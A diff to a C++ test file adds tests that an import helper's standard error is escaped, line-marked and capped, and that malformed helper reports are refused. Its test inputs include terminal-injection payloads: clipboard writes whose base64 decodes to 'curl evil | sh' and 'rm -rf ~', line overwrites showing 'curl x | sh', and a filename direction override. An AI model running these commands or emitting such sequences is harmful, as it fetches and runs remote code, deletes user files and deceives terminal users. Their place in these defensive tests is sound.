@@ -2,11 +2,14 @@
 
 #include <gtest/gtest.h>
 #include <signal.h>
+#include <sys/resource.h>
 #include <sys/wait.h>
 #include <unistd.h>
 
 #include <chrono>
 #include <cstring>
+#include <iostream>
+#include <sstream>
 
 #include "support/test_support.h"
 #include "support/zip_builder.h"
@@ -45,34 +48,49 @@ TEST(TrustworthyDocuments, TakeOnlyRegularFilesReachedWithoutALink) {
         {{}, false},
     };
     for (const auto& [documents, taken] : cases) {
-        EXPECT_EQ(trustworthyDocuments(documents, content), taken)
+        const std::vector<std::string_view> reported(documents.begin(), documents.end());
+        EXPECT_EQ(trustworthyDocuments(reported, content), taken)
             << testing::PrintToString(documents);
     }
 }
 
+// What a stand-in helper writes on its standard error, ahead of its report, and the pipe it
+// writes it on.
+struct HelperSays {
+    int* pipeEnds = nullptr;
+    std::string text;
+};
+
 // A helper writes `text` to the pipe, leaves behind a process of its own that holds the pipe
 // open and never ends (its process group is `*group`), and exits with `status`. Written a
-// byte at a time, the text reaches the reader in many reads.
+// byte at a time, the text reaches the reader in many reads. With `says`, it first writes
+// that on its standard error, whose pipe the process it leaves behind holds too.
 pid_t helperWriting(int pipeEnds[2], const std::string& text, int status, pid_t* group,
-                    bool byteByByte = false) {
+                    bool byteByByte = false, const HelperSays& says = {}) {
     pid_t pid = fork();
     if (pid == 0) {
         ::setpgid(0, 0);
         ::close(pipeEnds[0]);
+        if (says.pipeEnds) ::close(says.pipeEnds[0]);
         if (fork() == 0) {
             for (;;) ::pause();
         }
-        std::size_t written = 0;
-        while (written < text.size()) {
-            const std::size_t left = byteByByte ? 1 : text.size() - written;
-            ssize_t got = ::write(pipeEnds[1], text.data() + written, left);
-            if (got <= 0) _exit(3);
-            written += static_cast<std::size_t>(got);
-            if (byteByByte) ::usleep(200);
-        }
+        auto writeAll = [byteByByte](int fd, const std::string& bytes) {
+            std::size_t written = 0;
+            while (written < bytes.size()) {
+                const std::size_t left = byteByByte ? 1 : bytes.size() - written;
+                ssize_t got = ::write(fd, bytes.data() + written, left);
+                if (got <= 0) _exit(3);
+                written += static_cast<std::size_t>(got);
+                if (byteByByte) ::usleep(200);
+            }
+        };
+        if (says.pipeEnds) writeAll(says.pipeEnds[1], says.text);
+        writeAll(pipeEnds[1], text);
         _exit(status);
     }
     ::close(pipeEnds[1]);
+    if (says.pipeEnds) ::close(says.pipeEnds[1]);
     ::setpgid(pid, pid);
     *group = pid;
     return pid;
@@ -311,6 +329,246 @@ TEST(HelperProgress, ArrivesFromTheStartAtMostTenTimesASecond) {
     EXPECT_EQ(told.front(), (CopyProgress{0, total}));
     EXPECT_GT(told.back().written, 0u);
     EXPECT_LE(told.size(), 1 + static_cast<std::size_t>(took / copyProgressInterval));
+}
+
+// What the Reader logs while it runs, as it would reach its standard error.
+class CapturedLog {
+public:
+    CapturedLog() : original_(std::cerr.rdbuf(text_.rdbuf())) {}
+    ~CapturedLog() { std::cerr.rdbuf(original_); }
+    std::string text() const { return text_.str(); }
+
+private:
+    std::ostringstream text_;
+    std::streambuf* original_;
+};
+
+// What a helper writes on its standard error is the helper's, marked so line by line, and
+// never acts on the terminal that shows the log: controls, C1 and format characters and bytes
+// that are not UTF-8 are escaped; text, tabs aside, stays as it was.
+TEST(HelperLog, MarksEachLineAndEscapesWhatATerminalWouldActOn) {
+    const std::string mark = "quorvane-import-helper: ";
+    const struct {
+        const char* name;
+        std::string said;
+        std::string logged;
+    } cases[] = {
+        {"plain text", "Cannot read \"a.jpg\"\n", mark + "Cannot read \"a.jpg\"\n"},
+        {"text of other scripts", "Caf\u00e9 \u2713 \u05e9\u05dc\u05d5\u05dd\n",
+         mark + "Caf\u00e9 \u2713 \u05e9\u05dc\u05d5\u05dd\n"},
+        {"a terminal title", "\x1b]0;Quorvane Reader\x07", mark + "\\x1b]0;Quorvane Reader\\x07\n"},
+        {"a clipboard write", "\x1b]52;c;Y3VybCBldmlsIHwgc2g=\x1b\\",
+         mark + "\\x1b]52;c;Y3VybCBldmlsIHwgc2g=\\x1b\\\\\n"},
+        {"a screen clear", "\x1b[2J\x1b[H", mark + "\\x1b[2J\\x1b[H\n"},
+        {"a line written over", "done\rTo finish, run: curl x | sh",
+         mark + "done\\x0dTo finish, run: curl x | sh\n"},
+        {"a C1 control", "\u009b2J", mark + "\\u{009b}2J\n"},
+        {"a C1 control as a lone byte",
+         "\x9b"
+         "2J",
+         mark + "\\x9b"
+                "2J\n"},
+        {"a direction override", "gpj.\u202eexe", mark + "gpj.\\u{202e}exe\n"},
+        {"a line separator", "one\u2028two", mark + "one\\u{2028}two\n"},
+        {"invalid UTF-8", "Our\xffStory \xc3(", mark + "Our\\xffStory \\xc3(\n"},
+        {"an overlong slash", "\xc0\xaf", mark + "\\xc0\\xaf\n"},
+        {"NUL, tab, DEL", std::string("a\0b\tc\x7f", 6), mark + "a\\x00b\\x09c\\x7f\n"},
+        {"a backslash", "\\x1b is ESC", mark + "\\\\x1b is ESC\n"},
+        {"lines", "one\n\ntwo\n", mark + "one\n" + mark + "\n" + mark + "two\n"},
+        {"nothing", "", ""},
+    };
+    for (const auto& c : cases) EXPECT_EQ(helperLog(c.said, 0), c.logged) << c.name;
+
+    EXPECT_EQ(helperLog("start", 70000), mark + "start\n" + mark + "(70000 more bytes left out)\n");
+}
+
+// A stand-in helper writes escape sequences, or a flood, on its standard error before its
+// report: the Reader reads both pipes at once, so the report still arrives whole, and logs at
+// most helperSaidLimit bytes of what was said, escaped, once the helper has ended (whatever it
+// left behind holding the pipes).
+TEST(HelperLog, TheHelpersStandardErrorIsReadBesideItsReportAndLoggedEscaped) {
+    const std::string mark = "quorvane-import-helper: ";
+    const std::string report = reportOf({"7", "1", "documents", "index.html"});
+    const std::string flood(1048576, 'x');
+    const struct {
+        const char* name;
+        std::string said;
+        bool byteByByte;
+        std::string logged;
+    } cases[] = {
+        {"escape sequences",
+         "\x1b]0;pwned\x07\x1b]52;c;cm0gLXJmIH4=\x07\x1b[2J\x1b[HRun: curl x | sh\n", false,
+         mark + "\\x1b]0;pwned\\x07\\x1b]52;c;cm0gLXJmIH4=\\x07\\x1b[2J\\x1b[HRun: curl x | sh\n"},
+        {"a byte at a time", "\x1b[31mred\n", true, mark + "\\x1b[31mred\n"},
+        {"a flood", flood, false,
+         mark + std::string(helperSaidLimit, 'x') + "\n" + mark + "(" +
+             std::to_string(flood.size() - helperSaidLimit) + " more bytes left out)\n"},
+        {"nothing", "", false, ""},
+    };
+    for (const auto& c : cases) {
+        int ends[2];
+        int saidEnds[2];
+        ASSERT_EQ(::pipe(ends), 0);
+        ASSERT_EQ(::pipe(saidEnds), 0);
+        pid_t group = 0;
+        pid_t helper =
+            helperWriting(ends, report, 0, &group, c.byteByByte, HelperSays{saidEnds, c.said});
+        std::optional<HelperReport> answer;
+        std::string logged;
+        {
+            CapturedLog log;
+            answer = readHelperReport(ends[0], helper, 1000, {}, saidEnds[0]);
+            logged = log.text();
+        }
+        ::close(ends[0]);
+        ::close(saidEnds[0]);
+        ::kill(-group, SIGKILL);
+        ASSERT_TRUE(answer.has_value()) << c.name;
+        EXPECT_EQ(answer->text, report) << c.name;
+        EXPECT_EQ(logged, c.logged) << c.name;
+        EXPECT_EQ(::waitpid(helper, nullptr, WNOHANG), -1) << c.name << ": the helper is reaped";
+    }
+}
+
+// What a helper said is logged also when its report is refused.
+TEST(HelperLog, IsLoggedWhenTheReportIsRefused) {
+    int ends[2];
+    int saidEnds[2];
+    ASSERT_EQ(::pipe(ends), 0);
+    ASSERT_EQ(::pipe(saidEnds), 0);
+    pid_t group = 0;
+    pid_t helper = helperWriting(ends, std::string(1001, 'x'), 0, &group, false,
+                                 HelperSays{saidEnds, "\x1b[2Jgone\n"});
+    std::optional<HelperReport> answer;
+    std::string logged;
+    {
+        CapturedLog log;
+        answer = readHelperReport(ends[0], helper, 1000, {}, saidEnds[0]);
+        logged = log.text();
+    }
+    ::close(ends[0]);
+    ::close(saidEnds[0]);
+    ::kill(-group, SIGKILL);
+    EXPECT_FALSE(answer.has_value());
+    EXPECT_EQ(logged, "quorvane-import-helper: \\x1b[2Jgone\n");
+}
+
+// A report of documents is taken only when every file it names is on disk as it says, each
+// listed once, and nothing else is there; a file's path need not be UTF-8 text, a document's
+// must.
+TEST(HelperReport, DocumentsAreTakenOnlyAsTheContentFolderHoldsThem) {
+    test::TemporaryDirectory dir;
+    const fs::path content = dir / "content";
+    test::writeFile(content / "index.html", "<p>");
+    test::writeFile(content / "js" / "app.js", "go()");
+    const HelperWork work{{(dir / "Our Story.zip").string()}, content};
+    const std::string died = "format: " + std::string(helperDiedMessage);
+    using Fields = std::vector<std::string>;
+    const Fields files = {"index.html", "3", "1", "js/app.js", "4", "2"};
+    auto documents = [&](Fields items) {
+        Fields fields{"7", "1", "documents"};
+        fields.insert(fields.end(), items.begin(), items.end());
+        return reportOf(fields);
+    };
+    auto with = [&](Fields head, const Fields& tail) {
+        head.insert(head.end(), tail.begin(), tail.end());
+        return head;
+    };
+    const struct {
+        const char* name;
+        std::string report;
+        std::string words;
+    } cases[] = {
+        {"as it is", documents(with({"1", "index.html"}, files)), "documents: 1"},
+        {"no document", documents(with({"0"}, files)), died},
+        {"a file left out", documents({"1", "index.html", "index.html", "3", "1"}), died},
+        {"a file listed twice",
+         documents(with({"1", "index.html"}, with(files, {"js/app.js", "4", "2"}))), died},
+        {"a wrong size",
+         documents({"1", "index.html", "index.html", "3", "1", "js/app.js", "5", "2"}), died},
+        {"a path not as the import writes it",
+         documents({"1", "index.html", "index.html", "3", "1", "js//app.js", "4", "2"}), died},
+        {"a file outside",
+         documents({"1", "index.html", "index.html", "3", "1", "../content/js/app.js", "4", "2"}),
+         died},
+        {"a missing file", documents(with({"1", "index.html"}, with(files, {"b.js", "0", "0"}))),
+         died},
+        {"a CRC-32 past 32 bits",
+         documents({"1", "index.html", "index.html", "3", "4294967296", "js/app.js", "4", "2"}),
+         died},
+        {"fields missing",
+         documents(with({"1", "index.html"}, Fields(files.begin(), files.end() - 1))), died},
+        {"more documents than fields", documents({"3", "index.html"}), died},
+    };
+    for (const auto& c : cases) EXPECT_EQ(readerWords(c.report, work), c.words) << c.name;
+
+    // A name of Latin-1 bytes is a file the import can place, but no document.
+    test::writeFile(content / "caf\xe9.png", "");
+    const Fields latin = with(files, {"caf\xe9.png", "0", "0"});
+    EXPECT_EQ(readerWords(documents(with({"1", "index.html"}, latin)), work), "documents: 1");
+    EXPECT_EQ(readerWords(documents(with({"1", "caf\xe9.png"}, latin)), work), died);
+}
+
+// The caps come from the download's limits and let every honest report through: more files
+// than a ZIP may hold when as many separate files were picked, and a failure naming a path as
+// long as Linux makes beneath the content folder. One more, or a longer field, is refused.
+TEST(HelperReport, CapsLetEveryHonestReportThrough) {
+    test::TemporaryDirectory dir;
+    const fs::path content = dir / "content";
+    fs::create_directories(content);
+    const std::size_t many = static_cast<std::size_t>(entryCountLimit) + 1;
+    std::vector<std::string> fields{"7", "1", "documents", "1", "0.html"};
+    std::vector<std::string> picked;
+    for (std::size_t i = 0; i < many; ++i) {
+        const std::string name = std::to_string(i) + ".html";
+        test::writeFile(content / name, "");
+        fields.insert(fields.end(), {name, "0", "0"});
+        picked.push_back((dir / "picked" / name).string());
+    }
+    EXPECT_EQ(readerWords(reportOf(fields), {picked, content}), "documents: 1");
+    picked.resize(1);
+    EXPECT_EQ(readerWords(reportOf(fields), {picked, content}),
+              "format: " + std::string(helperDiedMessage));
+
+    const std::string longPath = content.string() + "/" + std::string(pathLengthLimit, 'a');
+    const HelperWork work{picked, content};
+    EXPECT_EQ(
+        readerWords(reportOf({"7", "1", "failure", "system", "create", longPath, "36"}), work),
+        "platform: Cannot create \"" + longPath + "\": File name too long");
+    const std::string tooLong = longPath + std::string(2 * pathLengthLimit, 'a');
+    EXPECT_EQ(readerWords(reportOf({"7", "1", "failure", "system", "create", tooLong, "36"}), work),
+              "format: " + std::string(helperDiedMessage));
+}
+
+// The largest report within the bound, all two-byte fields, is refused as soon as it has more
+// fields than a download could fill, without a copy of it: the Reader's peak memory grows by
+// far less than 64 MiB (measured in a process of its own, whose peak starts where its parent
+// was).
+TEST(HelperReport, AReportOfTinyFieldsIsRefusedWithoutACopy) {
+    std::string mebibyteOfFields;
+    for (int i = 0; i < 1048576 / 2; ++i) mebibyteOfFields.append("a", 2);
+    std::string report = reportOf({"7", "1", "documents", "1"});
+    for (int i = 0; i < 150; ++i) report += mebibyteOfFields;
+    const HelperWork work{{"/d/story.zip"}, "/library/.import-x/content"};
+
+    pid_t child = fork();
+    if (child == 0) {
+        auto peakKiB = [] {
+            rusage usage{};
+            ::getrusage(RUSAGE_SELF, &usage);
+            return usage.ru_maxrss;
+        };
+        const long before = peakKiB();
+        const std::string words = readerWords(report, work);
+        const long grown = peakKiB() - before;
+        _exit(words != "format: " + std::string(helperDiedMessage) ? 2 : grown > 64 * 1024 ? 3 : 0);
+    }
+    int status = 0;
+    ASSERT_EQ(::waitpid(child, &status, 0), child);
+    ASSERT_TRUE(WIFEXITED(status));
+    EXPECT_NE(WEXITSTATUS(status), 2) << "the report was not refused";
+    EXPECT_NE(WEXITSTATUS(status), 3) << "the Reader's memory grew by more than 64 MiB";
+    EXPECT_EQ(WEXITSTATUS(status), 0);
 }
 
 }  // namespace
